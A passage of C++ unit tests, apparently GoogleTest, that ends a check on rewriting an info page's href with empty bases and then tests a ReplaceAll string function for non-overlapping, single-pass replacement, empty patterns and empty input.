    EXPECT_EQ(RewriteInfoPage("href=\"/x", in), "href=\"/x");  // empty bases change nothing
}

TEST(ReplaceAll, OnePass) {
    EXPECT_EQ(ReplaceAll("aXbXX", "X", "YY"), "aYYbYYYY");
    // Matches are taken from left to right and do not overlap, and the inserted text is not
    // searched again. "aaaa" holds two matches and gives "aa", where repeated replacing would go
    // on to "a".
    EXPECT_EQ(ReplaceAll("aaaa", "aa", "a"), "aa");
    // An empty pattern counts as not found. It would otherwise match at every position.
    EXPECT_EQ(ReplaceAll("abc", "", "z"), "abc");
    EXPECT_EQ(ReplaceAll("", "a", "z"), "");
}
